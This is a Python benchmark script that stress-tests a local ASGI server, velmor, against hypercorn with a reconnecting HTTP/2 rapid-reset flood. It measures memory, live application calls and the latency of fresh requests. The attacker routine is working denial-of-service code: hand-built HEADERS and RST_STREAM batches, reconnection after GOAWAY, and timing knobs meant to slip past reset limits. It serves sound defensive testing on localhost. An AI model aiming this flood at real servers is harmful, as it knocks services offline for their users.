#!/usr/bin/env python3
"""Reconnecting rapid reset over HTTP/2 (h2c, prior knowledge), velmor beside hypercorn.

Attackers open HTTP/2 connections and send, 100 at a time, HEADERS with END_STREAM for
GET /sleep (an application that sleeps 10 s without calling receive()), each followed by
RST_STREAM CANCEL; when the server ends the connection (GOAWAY, or a close) they connect
again. Meanwhile a second client sends fresh `GET /` requests over new HTTP/1.1 connections,
one after the other, and times each; a third polls GET /tasks, where the application reports
how many of its /sleep calls are alive. After --duration seconds the attack stops and the
script prints, per server: the peak RSS (VmHWM from /proc/<pid>/status), the peak count of
live application calls, the connections the attackers made, and the latency of the fresh
requests (median, worst, how many failed).

    .venv/bin/python bench/hostile_h2_reset.py [--duration 5] [--attackers 4]
                                               [--only velmor,hypercorn] [--reset-later]
                                               [--reset-after MS] [--lead-pings N]
                                               [--velmor-python PATH]

With --reset-later each batch's RST_STREAM frames go in a second write 5 ms after its HEADERS,
so the applications have started when the resets arrive (the harder case: every reset run
is then an abandoned application call rather than a request never begun). --reset-after MS
waits MS milliseconds instead (velmor counts a stream cancelled 10 ms or more after it
opened as a client's change of mind, not as a reset: past that, the attack is bounded by
the concurrency limit and the bound on abandoned runs rather than by the reset limit).
The streams opened and reset by all attackers are counted too (written to the socket: the
streams after a GOAWAY are written but never read). --lead-pings N sends N PING frames
before the first batch: the server ends a connection's turn after 256 frames, and a stream
whose HEADERS ends a turn while its RST_STREAM waits for the next may have its application
started meanwhile; the PINGs move that point among the streams. --velmor-python runs velmor
from another interpreter (another build's .venv), to compare two builds.

Everything runs on 127.0.0.1 and stops after the given time.
"""

from __future__ import annotations

import argparse
import asyncio
import http.client
import multiprocessing
import os
import socket
import statistics
import struct
import sys
import tempfile
import threading
import time
from pathlib import Path

HERE = Path(__file__).resolve().parent
sys.path.insert(0, str(HERE))

import http1_bench  # noqa: E402
from bench_lifespan import lifespan  # noqa: E402

# ---- the application (imported by the server as hostile_h2_reset:app) ---------------

LIVE = 0
PEAK = 0


async def app(scope, receive, send):
    global LIVE, PEAK
    if scope["type"] == "lifespan":
        await lifespan(scope, receive, send)
        return
    if scope["type"] != "http":
        return
    path = scope["path"]
    if path == "/sleep":
        LIVE += 1
        PEAK = max(PEAK, LIVE)
        try:
            await asyncio.sleep(10)
            body = b"slept\n"
        finally:
            LIVE -= 1
    elif path == "/tasks":
        body = f"{LIVE} {PEAK}\n".encode()
    else:
        body = b"Hello, world!\n"
    await send({"type": "http.response.start", "status": 200,
                "headers": [(b"content-type", b"text/plain")]})
    await send({"type": "http.response.body", "body": body})


# ---- the attack -----------------------------------------------------------------------

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
BATCH = 100


def frame(kind: int, flags: int, stream: int, payload: bytes) -> bytes:
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(
        ">I", stream) + payload


def header_block(port: int) -> bytes:
    """GET /sleep from the static table and literals without indexing: the same bytes
    are valid for every stream of a connection."""
    authority = f"127.0.0.1:{port}".encode()
    path = b"/sleep"
    return (b"\x82\x86" + b"\x04" + bytes([len(path)]) + path + b"\x01" +
            bytes([len(authority)]) + authority)


def attacker(port: int, until: float, counter, streams_counter, reset_after: float = 0,
             lead_pings: int = 0) -> None:
    block = header_block(port)
    lead = frame(6, 0, 0, b"12345678") * lead_pings
    cancel = struct.pack(">I", 8)
    connections = 0
    sent = 0
    while time.monotonic() < until:
        try:
            sock = socket.create_connection(("127.0.0.1", port), timeout=2)
        except OSError:
            time.sleep(0.01)
            continue
        connections += 1
        sock.setblocking(False)
        try:
            sock.sendall(PREFACE + frame(4, 0, 0, b"") + lead)
        except OSError:
            sock.close()
            continue
        stream = 1
        alive = True
        while alive and time.monotonic() < until and stream < 2**31 - 2 * BATCH:
            pairs, heads, resets = bytearray(), bytearray(), bytearray()
            for _ in range(BATCH):
                head = frame(1, 0x5, stream, block)  # HEADERS, END_STREAM | END_HEADERS
                reset = frame(3, 0, stream, cancel)  # RST_STREAM CANCEL
                pairs += head + reset
                heads += head
                resets += reset
                stream += 2
            writes = [heads, resets] if reset_after else [pairs]
            try:
                sock.setblocking(True)
                sock.settimeout(1)
                for n, out in enumerate(writes):
                    if n:
                        time.sleep(reset_after)
                    sock.sendall(out)
                sock.setblocking(False)
            except OSError:
                break
            sent += BATCH
            # Read what came back; a GOAWAY or a close ends this connection.
            while True:
                try:
                    data = sock.recv(1 << 16)
                except BlockingIOError:
                    break
                except OSError:
                    alive = False
                    break
                if not data:
                    alive = False
                    break
                if b"\x07\x00\x00\x00\x00\x00" in data:  # a GOAWAY frame header, roughly
                    alive = False
                    break
        sock.close()
    with counter.get_lock():
        counter.value += connections
    with streams_counter.get_lock():
        streams_counter.value += sent


def probe_fresh(port: int, until: float, latencies: list[float], failures: list[str]) -> None:
    while time.monotonic() < until:
        start = time.perf_counter()
        try:
            conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10)
            conn.request("GET", "/")
            response = conn.getresponse()
            response.read()
            conn.close()
            if response.status != 200:
                failures.append(f"status {response.status}")
            else:
                latencies.append(time.perf_counter() - start)
        except OSError as e:
            failures.append(repr(e))
        time.sleep(0.02)


def probe_tasks(server: http1_bench.Server, until: float, peaks: list[int]) -> None:
    while time.monotonic() < until:
        try:
            status, body = server.request("GET", "/tasks")
            if status == 200:
                live, peak = (int(x) for x in body.split())
                peaks.append(max(live, peak))
        except (OSError, ValueError):
            pass
        time.sleep(0.1)


def vm_hwm_mb(pid: int) -> float:
    total = 0.0
    for p in http1_bench.process_tree(pid):
        try:
            for line in Path(f"/proc/{p}/status").read_text().splitlines():
                if line.startswith("VmHWM:"):
                    total += int(line.split()[1]) / 1024
        except OSError:
            pass
    return total


def server_command(name: str, port: int, log_dir: Path, velmor_python: str) -> list[str]:
    command = BASE_COMMAND(name, port, log_dir)
    command = ["hostile_h2_reset:app" if part == "apps:app" else part for part in command]
    return [velmor_python, *command[1:]] if name == "velmor" else command


BASE_COMMAND = http1_bench.server_command


def run_one(name: str, args: argparse.Namespace, log_dir: Path) -> dict:
    server = http1_bench.Server(name, log_dir)
    try:
        server.wait_ready()
        start_hwm = vm_hwm_mb(server.proc.pid)
        until = time.monotonic() + args.duration
        counter = multiprocessing.Value("i", 0)
        streams = multiprocessing.Value("q", 0)
        workers = [multiprocessing.Process(target=attacker,
                                           args=(server.port, until, counter, streams,
                                                 args.reset_after / 1000, args.lead_pings))
                   for _ in range(args.attackers)]
        for w in workers:
            w.start()
        latencies: list[float] = []
        failures: list[str] = []
        peaks: list[int] = []
        threads = [threading.Thread(target=probe_fresh,
                                    args=(server.port, until, latencies, failures)),
                   threading.Thread(target=probe_tasks, args=(server, until, peaks))]
        for t in threads:
            t.start()
        hwm_peak = 0.0
        while time.monotonic() < until:
            hwm_peak = max(hwm_peak, vm_hwm_mb(server.proc.pid))
            time.sleep(0.2)
        for w in workers:
            w.join(timeout=10)
            if w.is_alive():
                w.kill()
        for t in threads:
            t.join(timeout=15)
        hwm_peak = max(hwm_peak, vm_hwm_mb(server.proc.pid))
        # One more look once the attack is over: is the server still serving?
        try:
            status, _ = server.request("GET", "/")
            after = f"{status}"
        except OSError as e:
            after = repr(e)
        return {
            "start_mb": start_hwm, "peak_mb": hwm_peak, "connections": counter.value,
            "streams": streams.value,
            "peak_tasks": max(peaks) if peaks else None, "latencies": latencies,
            "failures": failures, "after": after,
        }
    finally:
        server.stop()


def main(argv: list[str] | None = None) -> int:
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--duration", type=float, default=5.0)
    parser.add_argument("--attackers", type=int, default=4)
    parser.add_argument("--only", default="velmor,hypercorn")
    parser.add_argument("--reset-later", action="store_true",
                        help="send each batch's resets 5 ms after its HEADERS")
    parser.add_argument("--reset-after", type=float, default=0,
                        help="send each batch's resets this many ms after its HEADERS")
    parser.add_argument("--lead-pings", type=int, default=0,
                        help="PING frames each connection sends before its first batch")
    parser.add_argument("--velmor-python", default=sys.executable,
                        help="the Python that runs velmor")
    args = parser.parse_args(argv)
    args.velmor_python = os.path.abspath(args.velmor_python)  # the server runs in bench/
    if args.reset_later and not args.reset_after:
        args.reset_after = 5
    http1_bench.server_command = lambda name, port, log_dir: server_command(
        name, port, log_dir, args.velmor_python)
    names = [n for n in ("velmor", "hypercorn") if n in args.only.split(",")]
    with tempfile.TemporaryDirectory(prefix="hostile-h2-reset-") as tmp:
        results = {}
        for name in names:
            results[name] = run_one(name, args, Path(tmp))
    when = (f"{args.reset_after:g} ms after their HEADERS" if args.reset_after
            else "each right after its HEADERS")
    lead = f", {args.lead_pings} PINGs first" if args.lead_pings else ""
    print(f"reconnecting rapid reset, {args.duration:g} s, {args.attackers} attackers, "
          f"batches of {BATCH} HEADERS with RST_STREAM ({when}{lead}) for an application "
          f"that sleeps 10 s; velmor from {args.velmor_python}")
    print(f"{'server':<10} {'start MB':>9} {'peak MB':>8} {'conns':>7} {'streams':>8} "
          f"{'peak tasks':>11} {'fresh GETs':>10} {'p50 ms':>8} {'max ms':>8} {'failed':>7} "
          f"{'after':>6}")
    for name, r in results.items():
        lat = sorted(r["latencies"])
        p50 = f"{statistics.median(lat) * 1000:.1f}" if lat else "-"
        worst = f"{lat[-1] * 1000:.1f}" if lat else "-"
        tasks = r["peak_tasks"] if r["peak_tasks"] is not None else "-"
        print(f"{name:<10} {r['start_mb']:>9.1f} {r['peak_mb']:>8.1f} {r['connections']:>7} "
              f"{r['streams']:>8} {tasks:>11} {len(lat):>10} {p50:>8} {worst:>8} "
              f"{len(r['failures']):>7} {r['after']:>6}")
        if r["failures"]:
            print(f"  {name} failures: {r['failures'][:3]}")
    return 0


if __name__ == "__main__":
    sys.exit(main())
